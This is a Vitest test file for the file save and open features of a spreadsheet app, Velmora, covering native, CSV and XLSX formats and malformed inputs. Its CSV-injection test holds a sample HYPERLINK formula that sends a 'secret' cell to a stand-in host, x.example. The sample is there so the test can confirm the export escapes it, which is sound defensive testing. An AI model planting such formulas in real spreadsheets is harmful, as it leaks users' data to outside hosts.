import { cleanup, fireEvent, render, screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { listen } from '../../lib/events';
import { configureItems, getItem, listItems, putItem } from '../../core/records/items';
import { makeModuleItem } from '../../core/records/moduleItem';
import { FormulaEvaluator } from '../engine/evaluator';
import { sheet } from '../../test/testSheets';
import type { Workbook } from '../engine/workbook';
import { readSpreadsheetFile, spreadsheetFileText } from './nativeFile';
import { SheetFileActions } from './SheetFileActions';
import { openSpreadsheetFile, saveSpreadsheetAs } from './sheetFiles';
import { dataXlsx } from '../../test/testXlsx';

const saved = vi.hoisted(() => [] as { blob: Blob; name: string }[]);
const failing = vi.hoisted(() => ({ save: false }));
const chosen = vi.hoisted(() => ({ files: [] as File[] }));

vi.mock('../../core/host/files', () => ({
  saveFile: async (blob: Blob, name: string) => {
    if (failing.save) throw new Error('The disk is full.');
    saved.push({ blob, name });
  },
}));
vi.mock('../../core/host/pickFiles', () => ({
  pickFiles: async () => chosen.files,
}));

let alerts: string[];

beforeEach(() => {
  configureItems({ name: `sheet-files-${crypto.randomUUID()}` });
  saved.length = 0;
  failing.save = false;
  alerts = [];
  vi.spyOn(window, 'alert').mockImplementation((text) => void alerts.push(String(text)));
});

afterEach(() => {
  cleanup();
  configureItems();
});

const workbook: Workbook = {
  sheets: [
    sheet(
      'Contas',
      {
        A1: 'a;b',
        B1: '=SOMA(B2:B3)',
        B2: '1,5',
        B3: { v: '2', s: { format: 'currency', b: true } },
        A4: '25/12/2024',
      },
      { merges: ['A1:A2'], freeze: { rows: 1, cols: 0 }, charts: [{ id: 'c' }] },
    ),
    sheet('Outra', { A1: 'x' }),
  ],
  active: 0,
};

async function storedItem(title = 'Minhas contas', data: Workbook = workbook) {
  const item = makeModuleItem('spreadsheet', title, data);
  await putItem(item);
  return item;
}

function fileOf(part: BlobPart, name: string) {
  return new File([part], name);
}

describe('the native file', () => {
  it('saves and opens again as the same workbook, named after the file', async () => {
    const item = await storedItem();
    await saveSpreadsheetAs(item.id, 'native');
    const [{ blob, name }] = saved as [{ blob: Blob; name: string }];
    expect(name).toBe('Minhas contas.velmora-planilha');
    expect(blob.type).toBe('application/json');
    const text = await blob.text();
    expect(Object.keys(JSON.parse(text))).toEqual(['format', 'version', 'title', 'data']);

    const opened: unknown[] = [];
    const stop = listen('velmora:open-mode', (detail) => void opened.push(detail));
    const id = await openSpreadsheetFile(fileOf(text, 'cópia.velmora-planilha'));
    stop();
    const back = await getItem(id!);
    expect(back?.title).toBe('cópia');
    expect(back?.data).toEqual(workbook);
    expect(opened).toEqual([{ mode: 'spreadsheet', id }]);
  });

  it('opens with the last sheet when the stored active sheet is past it', () => {
    const text = spreadsheetFileText({ title: '', data: { ...workbook, active: 5 } });
    expect(readSpreadsheetFile(text).active).toBe(1);
  });

  it('names an untitled spreadsheet Planilha', async () => {
    const item = await storedItem('  ');
    await saveSpreadsheetAs(item.id, 'native');
    expect(saved[0]?.name).toBe('Planilha.velmora-planilha');
  });
});

describe('a hostile native file', () => {
  it.each([
    ['broken JSON', '{"format":'],
    ['another format tag', JSON.stringify({ format: 'outra', data: workbook })],
    ['no sheets', JSON.stringify({ format: 'velmora-planilha', data: { sheets: [] } })],
    [
      'sheets that are no list',
      JSON.stringify({ format: 'velmora-planilha', data: { sheets: 'x' } }),
    ],
    ['a number', '5'],
  ])('shows the alert for %s and creates nothing', async (_case, text) => {
    expect(await openSpreadsheetFile(fileOf(text, 'ruim.velmora-planilha'))).toBeNull();
    expect(alerts).toEqual([
      'Não foi possível abrir “ruim.velmora-planilha”. O arquivo precisa ser um .xlsx do Excel, um .csv ou uma planilha do Velmora.',
    ]);
    expect(await listItems('spreadsheet')).toEqual([]);
  });

  it('rebuilds sheets of the wrong shape as sheets the screen can show', () => {
    const read = readSpreadsheetFile(
      JSON.stringify({
        format: 'velmora-planilha',
        data: {
          active: -3,
          sheets: [
            null,
            {
              name: 7,
              cells: {
                A1: { v: { x: 1 }, s: { b: 'yes', decimals: 1e9, size: 12 } },
                B1: 'texto',
                C1: { v: 4 },
              },
              rowCount: 1e12,
              colCount: 'many',
              merges: ['A1:B2', 3],
              hiddenRows: [1, -1, 'x'],
              freeze: { rows: -1, cols: 2 },
              conditional: 'none',
            },
          ],
        },
      }),
    );
    expect(read.active).toBe(0);
    const [empty, odd] = read.sheets;
    expect(empty).toMatchObject({ name: '', cells: {}, rowCount: 50, colCount: 12, merges: [] });
    expect(odd).toMatchObject({
      name: '',
      cells: { A1: { v: '', s: { size: 12 } }, C1: { v: '4' } },
      rowCount: 1048576,
      colCount: 12,
      merges: ['A1:B2'],
      hiddenRows: [1],
      freeze: { rows: 0, cols: 2 },
    });
    expect(odd).not.toHaveProperty('conditional');
    expect(typeof odd?.id).toBe('string');
  });
});

describe('CSV files', () => {
  it('saves the open sheet as the grid shows it, with dates written year first', async () => {
    const item = await storedItem();
    await saveSpreadsheetAs(item.id, 'csv');
    const [{ blob, name }] = saved as [{ blob: Blob; name: string }];
    expect(name).toBe('Minhas contas - Contas.csv');
    expect(blob.type).toBe('text/csv;charset=utf-8');
    const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(await blob.arrayBuffer());
    expect(text).toBe('\uFEFF"a;b";3,5\r\n;1,5\r\n;R$\u00a02,00\r\n2024-12-25;');
  });

  it.each([
    ['dados.CSV', 'dados'],
    ['a'.repeat(40) + '.csv', 'a'.repeat(40)],
  ])('opens %s as a new item', async (fileName, title) => {
    const id = await openSpreadsheetFile(fileOf('x;y\n1;2', fileName));
    const item = await getItem(id!);
    expect(item?.title).toBe(title);
    expect((item?.data as Workbook).sheets[0]?.name).toBe(title.slice(0, 31));
    expect((item?.data as Workbook).sheets[0]?.cells.B2).toEqual({ v: '2' });
  });
});

describe('CSV files and other programs', () => {
  const risky: Workbook = {
    sheets: [
      sheet('Dados', {
        A1: `'=HYPERLINK("http://x.example/?d="&B1;"Clique")`,
        B1: 'segredo',
        A2: '="=1+1"',
        A3: '-5',
        A4: "'-abc",
        A5: '@SOMA(1)',
        A6: "'+1",
        A7: "''citado",
        A8: '=-2*3',
        A9: '=A3&""',
      }),
    ],
    active: 0,
  };

  it('writes texts that another program would run as formulas behind an apostrophe', async () => {
    const item = await storedItem('Risco', risky);
    await saveSpreadsheetAs(item.id, 'csv');
    const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(
      await saved[0]!.blob.arrayBuffer(),
    );
    expect(text.slice(1).split('\r\n')).toEqual([
      `"'=HYPERLINK(""http://x.example/?d=""&B1;""Clique"")";segredo`,
      "'=1+1;",
      '-5;',
      "'-abc;",
      "'@SOMA(1);",
      "'+1;",
      "''citado;",
      '-6;',
      "'-5;",
    ]);
  });

  it('reads the written file back to the same texts and numbers', async () => {
    const item = await storedItem('Risco', risky);
    await saveSpreadsheetAs(item.id, 'csv');
    const id = await openSpreadsheetFile(fileOf(await saved[0]!.blob.arrayBuffer(), 'risco.csv'));
    const back = (await getItem(id!))?.data as Workbook;
    const evaluator = new FormulaEvaluator(back);
    const before = new FormulaEvaluator(risky);
    for (let row = 0; row < 9; row += 1)
      expect([row, evaluator.value(0, row, 0)]).toEqual([row, before.value(0, row, 0)]);
  });

  it('refuses a one-line file wider than a sheet and says why', async () => {
    const line = Array.from({ length: 20000 }, (_, i) => String(i)).join(';');
    expect(await openSpreadsheetFile(fileOf(line, 'largo.csv'))).toBeNull();
    expect(alerts).toEqual(['Não foi possível abrir “largo.csv”: o arquivo é grande demais.']);
  });
});

describe('XLSX files', () => {
  it('saves and opens an XLSX file', async () => {
    const item = await storedItem();
    await saveSpreadsheetAs(item.id, 'xlsx');
    expect(saved[0]?.name).toBe('Minhas contas.xlsx');
    const id = await openSpreadsheetFile(fileOf(await saved[0]!.blob.arrayBuffer(), 'Contas.xlsx'));
    const back = (await getItem(id!))?.data as Workbook;
    expect(back.sheets.map((s) => s.name)).toEqual(['Contas', 'Outra']);
    expect(back.sheets[0]?.cells.B1?.v).toBe('=SUM(B2:B3)');
  });

  it('opens a file whose merge covers the whole sheet and tells what was left out', async () => {
    const bytes = await dataXlsx(5, { merges: ['A1:XFD1048576'], listOver: 'A1:XFD1048576' });
    const id = await openSpreadsheetFile(fileOf(bytes as BlobPart, 'enorme.xlsx'));
    const back = (await getItem(id!))?.data as Workbook;
    expect([back.sheets[0]?.merges, back.sheets[0]?.validation?.[0]?.range]).toEqual([
      [],
      'A1:C5001',
    ]);
    expect(alerts).toEqual([
      '“enorme.xlsx” foi aberto sem as validações ou mesclagens que passavam do tamanho de uma planilha.',
    ]);
  });

  it('says a damaged XLSX file is damaged', async () => {
    const bytes = await dataXlsx(5);
    expect(
      await openSpreadsheetFile(fileOf(bytes.slice(0, 200) as BlobPart, 'metade.xlsx')),
    ).toBeNull();
    expect(alerts).toEqual(['Não foi possível abrir “metade.xlsx”: o arquivo está danificado.']);
  });

  it('reads a file of any other name as XLSX and fails with the alert', async () => {
    expect(await openSpreadsheetFile(fileOf('a;b', 'notas.txt'))).toBeNull();
    expect(alerts).toHaveLength(1);
  });
});

describe('SheetFileActions', () => {
  it('offers the three kinds of file and saves the chosen one', async () => {
    const item = await storedItem();
    render(<SheetFileActions id={item.id} />);
    fireEvent.click(screen.getByRole('button', { name: 'Salvar como…' }));
    await screen.findByRole('menu');
    expect(screen.getAllByRole('menuitem').map((entry) => entry.textContent)).toEqual([
      'Arquivo do Velmora (.velmora-planilha) — guarda tudo',
      'Excel (.xlsx)',
      'Texto separado (.csv) — só a folha aberta',
    ]);
    fireEvent.click(screen.getByRole('menuitem', { name: 'Excel (.xlsx)' }));
    await vi.waitFor(() => expect(saved.map((file) => file.name)).toEqual(['Minhas contas.xlsx']));
  });

  it('says so when saving fails', async () => {
    const item = await storedItem();
    failing.save = true;
    render(<SheetFileActions id={item.id} />);
    fireEvent.click(screen.getByRole('button', { name: 'Salvar como…' }));
    fireEvent.click(await screen.findByRole('menuitem', { name: 'Excel (.xlsx)' }));
    await vi.waitFor(() =>
      expect(alerts).toEqual([
        'Não foi possível salvar a planilha. Tente de novo ou escolha outro formato.',
      ]),
    );
  });

  it('opens the chosen file and does nothing when the chooser is cancelled', async () => {
    render(<SheetFileActions id="any" />);
    chosen.files = [];
    fireEvent.click(screen.getByRole('button', { name: 'Abrir arquivo…' }));
    chosen.files = [fileOf('a;b', 'tabela.csv')];
    fireEvent.click(screen.getByRole('button', { name: 'Abrir arquivo…' }));
    await vi.waitFor(async () =>
      expect((await listItems('spreadsheet')).map((item) => item.title)).toEqual(['tabela']),
    );
  });
});
